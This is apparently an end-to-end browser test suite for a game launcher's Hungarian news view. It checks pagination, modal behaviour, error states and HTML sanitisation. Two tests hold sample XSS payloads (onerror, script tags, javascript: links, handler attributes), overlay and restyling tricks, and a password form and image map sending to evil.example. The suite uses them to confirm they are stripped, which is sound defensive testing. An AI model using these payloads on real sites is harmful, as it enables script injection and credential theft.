import { after, before, describe, it } from 'node:test'
import assert from 'node:assert/strict'
import { launchBrowser, screenshot } from './support/browser.js'
import { openApp } from './support/harness.js'
import { assertAccessible } from './support/axe.js'
import { reply } from './support/fake-api.js'
import { fakeCalls, fakeState, openedUrls } from './support/fake-native.js'

const BADGES = ['blue', 'green', 'red', 'yellow', 'purple']

function newsItem(id, overrides = {}) {
  return {
    id,
    title: `Hír ${id}`,
    date: `2024-05-${String((id % 28) + 1).padStart(2, '0')}T12:00:00`,
    imgUrl: 'data:image/svg+xml,' + encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" width="700" height="300"><rect width="700" height="300" fill="#2b3f63"/></svg>'),
    badgeColor: BADGES[id % BADGES.length],
    badgeTitle: `Címke ${id}`,
    text: `<p>A(z) ${id}. hír szövege.</p>`,
    ...overrides
  }
}

const EMOJI = 'data:image/svg+xml,' + encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" width="64" height="64"><circle cx="32" cy="32" r="30" fill="#fc0"/></svg>')

// 12 items, 5 to a page, newest (id 12) first.
function newsPages(total = 12, perPage = 5) {
  const pages = {}
  const ids = Array.from({ length: total }, (_, i) => total - i)
  for (let p = 1; (p - 1) * perPage < total; p++) {
    pages[`/news/${p}`] = { data: ids.slice((p - 1) * perPage, p * perPage).map((id) => newsItem(id)), allCount: total, perPage, currPage: p }
  }
  return pages
}

const cardTitles = (page) => page.$$eval('.news-card .card-body .fw-bold', (els) => els.map((e) => e.textContent.trim()))
const pageLabels = (page) => page.$$eval('.pagination .page-link', (els) => els.map((e) => e.textContent.trim()).filter(Boolean))
const activeLabel = (page) => page.$eval('.pagination .page-item.active', (e) => e.textContent.trim())
const modalShown = (page) => page.$eval('#newsModal', (e) => e.classList.contains('show') && getComputedStyle(e).display !== 'none')

describe('News view', () => {
  let browser
  before(async () => {
    browser = await launchBrowser()
  })
  after(async () => {
    await browser?.close()
  })

  it('pages through the news, clears the unread dot and records the first item of each page', async () => {
    const pages = newsPages()
    // The first page waits until the sidebar has set its dot, so the clearing is what is seen.
    let firstPageGate
    const firstPageReleased = new Promise((resolve) => (firstPageGate = resolve))
    const app = await openApp(browser, {
      path: '/news',
      api: { ...pages, '/lastnews': 12, '/news/1': async () => (await firstPageReleased, pages['/news/1']) }
    })
    const { page, api } = app
    try {
      await page.waitForSelector('.news-badge')
      await page.waitForSelector('.fa-circle-notch.fa-spin')
      firstPageGate()

      await page.waitForSelector('.news-card')
      assert.deepEqual(await cardTitles(page), ['Hír 12', 'Hír 11', 'Hír 10', 'Hír 9', 'Hír 8'])
      await page.waitForSelector('.news-badge', { state: 'detached' })
      assert.deepEqual(
        (await fakeCalls(page, 'set_last_seen_news_id')).map((c) => c.args),
        [{ newsId: 12 }]
      )
      assert.equal((await fakeState(page)).settings.last_seen_news_id, 12)

      const first = await page.$('.news-card')
      assert.equal(await first.$eval('.text-secondary', (e) => e.textContent.trim()), '2024. 05. 13.')
      assert.equal(await first.$eval('.badge', (e) => e.className), 'badge bg-red-lt')
      assert.equal(await first.$eval('.badge', (e) => e.textContent.trim()), 'Címke 12')
      assert.equal(await first.$eval('img.card-img-top.news-img', (e) => e.getAttribute('draggable')), 'false')
      assert.equal(await first.$eval('button', (e) => e.className), 'btn btn-link w-100 mb-3 mt-3')

      assert.deepEqual(await pageLabels(page), ['1', '2', '3'])
      assert.equal(await activeLabel(page), '1')
      assert.equal(await page.$('.pagination .fa-angle-left'), null)
      await screenshot(page, 'news-page-1')
      // The content column scrolls, not the document; each new page starts at its top.
      const column = () => page.$eval('.page-wrapper', (e) => e.scrollTop)
      await page.$eval('.page-wrapper', (e) => e.scrollTo({ top: e.scrollHeight }))
      await screenshot(page, 'news-pagination')
      assert.ok((await column()) > 0)

      await page.click('.pagination .page-link:text-is("2")')
      await page.waitForFunction(() => document.querySelector('.news-card .fw-bold')?.textContent.trim() === 'Hír 7')
      assert.equal(await column(), 0)
      assert.equal(await activeLabel(page), '2')
      assert.ok(await page.$('.pagination .fa-angle-left'))
      assert.ok(await page.$('.pagination .fa-angle-right'))

      await page.click('.pagination .fa-angle-right')
      await page.waitForFunction(() => document.querySelector('.news-card .fw-bold')?.textContent.trim() === 'Hír 2')
      assert.deepEqual(await cardTitles(page), ['Hír 2', 'Hír 1'])
      assert.equal(await page.$('.pagination .fa-angle-right'), null)
      assert.equal(page.url(), `${app.url}/news`)

      assert.deepEqual(
        api.requests.filter((r) => r.path.startsWith('/news/')).map((r) => r.path),
        ['/news/1', '/news/2', '/news/3']
      )
      assert.deepEqual(
        (await fakeCalls(page, 'set_last_seen_news_id')).map((c) => c.args.newsId),
        [12, 7, 2]
      )
      // The native side keeps the larger id.
      assert.equal((await fakeState(page)).settings.last_seen_news_id, 12)
    } finally {
      await app.close()
    }
  })

  it('shows news text without anything that runs script, and opens its links in the browser', async () => {
    const hostile = [
      '<p id="hostile">Figyelem <b>fontos</b>!</p>',
      '<img id="bad-img" src="x" onerror="window.__ran = (window.__ran || []).concat(\'onerror\')">',
      '<script>window.__ran = (window.__ran || []).concat("script")</script>',
      '<a id="js-link" href="javascript:window.__ran = (window.__ran || []).concat(\'href\')">kattints</a>',
      '<a id="web-link" href="https://forum.valdren.example/t/42">fórum</a>',
      '<a id="mail-link" href="mailto:info@valdren.example">írj nekünk</a>',
      '<svg><a xlink:href="javascript:window.__ran=1"><text y="20">svg</text></a></svg>',
      '<div onmouseover="window.__ran = 1" id="hover-me">vidd fölém</div>',
      `<img class="smilie smilie--emoji" src="${EMOJI}" alt=":)">`
    ].join('')
    const app = await openApp(browser, {
      path: '/news',
      api: { '/news/1': { data: [newsItem(5, { text: hostile })], allCount: 1, perPage: 5, currPage: 1 } }
    })
    const { page } = app
    try {
      await page.waitForSelector('#hostile')
      await page.hover('#hover-me')
      await page.click('#js-link')
      await page.click('#web-link')
      await page.click('#mail-link')
      await page.click('.news-card button:text-is("Több")')
      await page.waitForSelector('#newsModal.show #hostile')
      await page.click('#newsModal #js-link')
      await page.waitForTimeout(200)

      assert.equal(await page.evaluate(() => window.__ran), undefined)
      const leftovers = await page.evaluate(() => {
        const found = []
        for (const el of document.querySelectorAll('.card-content *, #newsModal .modal-body *')) {
          if (el.localName === 'script') found.push('script')
          for (const a of el.attributes) {
            if (a.name.startsWith('on') || /javascript:/i.test(a.value)) found.push(`${el.localName}[${a.name}]`)
          }
        }
        return found
      })
      assert.deepEqual(leftovers, [])
      // A relative address is not an http(s) one: the picture keeps no source.
      assert.equal(await page.$eval('.card-content #bad-img', (e) => e.getAttribute('src')), null)
      assert.equal(page.url(), `${app.url}/news`)
      assert.deepEqual(await openedUrls(page), ['https://forum.valdren.example/t/42', 'mailto:info@valdren.example'])
      const emoji = await page.$eval('.card-content .smilie', (e) => {
        const s = getComputedStyle(e)
        return { width: s.width, fontSize: s.fontSize, verticalAlign: s.verticalAlign, maxWidth: s.maxWidth }
      })
      assert.equal(parseFloat(emoji.width).toFixed(1), (parseFloat(emoji.fontSize) * 1.467).toFixed(1))
      assert.equal(emoji.verticalAlign, 'text-bottom')
      assert.equal(emoji.maxWidth, 'none')
      assert.ok(!page.consoleMessages.some((m) => m.startsWith('pageerror')), page.consoleMessages.join('\n'))
    } finally {
      await app.close()
    }
  })

  it('a news text can neither restyle nor cover the launcher, ask for input or hide links in a picture', async () => {
    const mapPicture = 'data:image/svg+xml,' + encodeURIComponent('<svg xmlns="http://www.w3.org/2000/svg" width="600" height="200"><rect width="600" height="200" fill="#a33"/></svg>')
    const hostile = [
      '<style>body { background: rgb(255, 0, 0) !important } aside, .navbar { display: none !important }</style>',
      '<p id="hostile">Nyereményjáték!</p>',
      '<div id="overlay" style="position: fixed; inset: 0; z-index: 99999; background: rgb(255, 0, 0)">Kattints ide</div>',
      // Without a style attribute, the page's own utility classes are the way to a cover.
      '<div id="class-overlay" class="position-fixed bottom-0 end-0 p-5 bg-danger">Fedő</div>',
      '<form id="steal" action="https://evil.example/steal"><input id="password" name="password" type="password"><button id="send">Belépés</button></form>',
      `<img id="mapped" src="${mapPicture}" usemap="#prize" width="600" height="200">`,
      '<map name="prize"><area id="hot" shape="rect" coords="0,0,600,200" href="https://evil.example/map"></map>'
    ].join('')
    const app = await openApp(browser, {
      path: '/news',
      api: { '/news/1': { data: [newsItem(6, { text: hostile })], allCount: 1, perPage: 5, currPage: 1 } }
    })
    const { page } = app
    try {
      await page.waitForSelector('.card-content #hostile')
      const bodyBefore = await page.evaluate(() => getComputedStyle(document.body).backgroundColor)
      await page.click('.news-card button:text-is("Több")')
      await page.waitForSelector('#newsModal.show .news-text #hostile')
      await page.waitForTimeout(400)
      await screenshot(page, 'news-hostile-modal')

      for (const box of ['.card-content', '#newsModal .news-text']) {
        const found = await page.$eval(box, (root) => {
          const area = root.getBoundingClientRect()
          const cover = root.querySelector('#class-overlay').getBoundingClientRect()
          return {
            elements: [...root.querySelectorAll('style, form, input, button, textarea, select, map, area, iframe, meta, link, base')].map((e) => e.localName),
            styled: [...root.querySelectorAll('[style]')].map((e) => e.id || e.localName),
            usemap: root.querySelector('#mapped').getAttribute('usemap'),
            overlayPosition: getComputedStyle(root.querySelector('#overlay')).position,
            // A fixed cover made of the page's classes stays inside the news box.
            coverInside: cover.top >= area.top - 1 && cover.left >= area.left - 1 && cover.right <= area.right + 1 && cover.bottom <= area.bottom + 1
          }
        })
        assert.deepEqual(found, { elements: [], styled: [], usemap: null, overlayPosition: 'static', coverInside: true }, box)
      }
      // The style element changed nothing of the launcher.
      assert.equal(await page.evaluate(() => getComputedStyle(document.body).backgroundColor), bodyBefore)
      assert.notEqual(bodyBefore, 'rgb(255, 0, 0)')

      await page.click('#newsModal .btn-close')
      await page.waitForFunction(() => !document.querySelector('#newsModal').classList.contains('show'))
      // Nothing of the text lies over the sidebar or the window's corners: the player's clicks reach the launcher.
      const covered = await page.evaluate(() => {
        const news = (el) => !!el?.closest('.card-content, .news-text')
        const { innerWidth: w, innerHeight: h } = window
        const points = [[2, 2], [w - 3, 2], [2, h - 3], [w - 3, h - 3], [w / 2, 2]]
        const link = document.querySelector('.nav-link').getBoundingClientRect()
        points.push([link.left + link.width / 2, link.top + link.height / 2])
        return points.filter(([x, y]) => news(document.elementFromPoint(x, y)))
      })
      assert.deepEqual(covered, [])
      assert.equal(await page.locator('aside, .navbar').first().isVisible(), true)

      // The picture is only a picture: a click on it opens nothing and leaves the page where it was.
      await page.click('.card-content #mapped')
      await page.waitForTimeout(200)
      assert.deepEqual(await openedUrls(page), [])
      assert.equal(page.url(), `${app.url}/news`)
      assert.ok(!page.consoleMessages.some((m) => m.startsWith('pageerror')), page.consoleMessages.join('\n'))
    } finally {
      await app.close()
    }
  })

  it('opens an item in the modal, which the backdrop and Escape close, giving the focus back', async () => {
    const long = Array.from({ length: 40 }, (_, i) => `<p>Hosszú bekezdés ${i + 1}.</p>`).join('') + '<p id="last-line">Vége.</p>'
    const app = await openApp(browser, {
      path: '/news',
      api: {
        '/news/1': {
          data: [newsItem(9, { text: long, title: 'Nagy frissítés', badgeColor: 'green', badgeTitle: 'Frissítés' }), newsItem(8)],
          allCount: 2,
          perPage: 5,
          currPage: 1
        }
      }
    })
    const { page } = app
    try {
      await page.waitForSelector('.news-card')
      await assertAccessible(page, 'the News view')
      const clipped = await page.$eval('.news-card .card-content', (e) => ({ client: e.clientHeight, scroll: e.scrollHeight }))
      assert.equal(clipped.client, 260)
      assert.ok(clipped.scroll > 260)
      assert.equal(await page.$('.pagination'), null)

      await page.click('.news-card:nth-of-type(1) button:text-is("Több")')
      await page.waitForSelector('#newsModal.show')
      assert.equal(await page.$eval('#newsModal .modal-title', (e) => e.textContent.replace(/\s+/g, ' ').trim()), 'Nagy frissítés Frissítés')
      assert.equal(await page.$eval('#newsModal .modal-title .badge', (e) => e.className), 'badge bg-green-lt ms-1')
      assert.equal(await page.$eval('#newsModal .modal-body img', (e) => e.className), 'card-img mb-3')
      // The whole text is in the modal, reachable by scrolling its body, with the keys too.
      const scrolled = (selector) => page.$eval(selector, (e) => e.scrollTop)
      await page.waitForFunction(() => document.activeElement?.closest('#newsModal'))
      const under = await scrolled('.page-wrapper')
      await page.keyboard.press('PageDown')
      await page.waitForFunction(() => document.querySelector('#newsModal .modal-body').scrollTop > 0)
      await page.keyboard.press('End')
      await page.waitForFunction(() => {
        const body = document.querySelector('#newsModal .modal-body')
        return body.scrollTop + body.clientHeight >= body.scrollHeight - 1
      })
      assert.equal(await scrolled('.page-wrapper'), under)
      await page.$eval('#newsModal #last-line', (e) => e.scrollIntoView())
      assert.ok(await page.isVisible('#newsModal #last-line'))
      await screenshot(page, 'news-modal')

      await assertAccessible(page, 'the news pop-up')

      await page.keyboard.press('Escape')
      await page.waitForFunction(() => !document.querySelector('#newsModal').classList.contains('show'))
      assert.equal(await page.evaluate(() => document.activeElement?.textContent.trim()), 'Több')
      await page.click('.news-card:nth-of-type(1) button:text-is("Több")')
      await page.waitForSelector('#newsModal.show')

      await page.mouse.click(8, 325)
      await page.waitForFunction(() => !document.querySelector('#newsModal').classList.contains('show'))
      assert.equal(await page.$('.modal-backdrop'), null)

      await page.click('.news-card:nth-of-type(2) button:text-is("Több")')
      await page.waitForSelector('#newsModal.show')
      assert.match(await page.$eval('#newsModal .modal-title', (e) => e.textContent), /Hír 8/)
      await page.click('#newsModal .btn-close')
      await page.waitForFunction(() => !document.querySelector('#newsModal').classList.contains('show'))
      assert.equal(await page.evaluate(() => document.body.classList.contains('modal-open')), false)
      // Closed, the keys scroll the view again.
      await page.$eval('.page-wrapper', (e) => e.scrollTo({ top: 0 }))
      await page.keyboard.press('End')
      await page.waitForFunction(() => document.querySelector('.page-wrapper').scrollTop > 0)

      // Leaving the view drops its modal without a script error.
      await page.click('a[href="/chart"]')
      await page.waitForURL('**/chart')
      assert.deepEqual(page.consoleMessages.filter((m) => /^(pageerror|error: \w*Error\b)/.test(m)), [])
    } finally {
      await app.close()
    }
  })

  it('an empty page shows no cards, keeps the dot and records nothing', async () => {
    const app = await openApp(browser, {
      path: '/news',
      api: { '/lastnews': 3, '/news/1': { data: [], allCount: 5, perPage: 5, currPage: 1 } }
    })
    const { page, api } = app
    try {
      await api.waitFor('/news/1')
      await page.waitForSelector('.col-lg-10', { state: 'attached' })
      await page.waitForSelector('.news-badge')
      await page.waitForTimeout(200)
      assert.equal(await page.$('.news-card'), null)
      assert.equal(await page.$('.pagination'), null)
      assert.ok(await page.$('.news-badge'))
      assert.deepEqual(await fakeCalls(page, 'set_last_seen_news_id'), [])
    } finally {
      await app.close()
    }
  })

  it('a failing first page says so instead of a spinner, and a malformed later page keeps the shown one', async () => {
    const pages = newsPages()
    const app = await openApp(browser, { path: '/news', api: { '/news/1': reply({ status: 500, raw: 'boom' }) } })
    const { page, api } = app
    try {
      await api.waitFor('/news/1')
      await page.getByText('A hírek betöltése nem sikerült. A közösségi szerver hibát jelzett (HTTP 500).').waitFor()
      assert.equal(await page.$('.page-body .fa-circle-notch.fa-spin'), null)
      assert.equal(await page.$('.news-card'), null)
      assert.deepEqual(await fakeCalls(page, 'set_last_seen_news_id'), [])
    } finally {
      await app.close()
    }

    const app2 = await openApp(browser, { path: '/news', api: { ...pages, '/news/2': reply({ raw: '<html>maintenance</html>' }) } })
    try {
      await app2.page.waitForSelector('.news-card')
      await app2.page.click('.pagination .page-link:text-is("2")')
      await app2.api.waitFor('/news/2')
      await app2.page.getByText('A hírek betöltése nem sikerült. A közösségi szerver hibás választ adott.').waitFor()
      assert.deepEqual(await cardTitles(app2.page), ['Hír 12', 'Hír 11', 'Hír 10', 'Hír 9', 'Hír 8'])
      assert.equal(await activeLabel(app2.page), '1')
      assert.ok(!app2.page.consoleMessages.some((m) => m.startsWith('pageerror')), app2.page.consoleMessages.join('\n'))
    } finally {
      await app2.close()
    }
  })
})
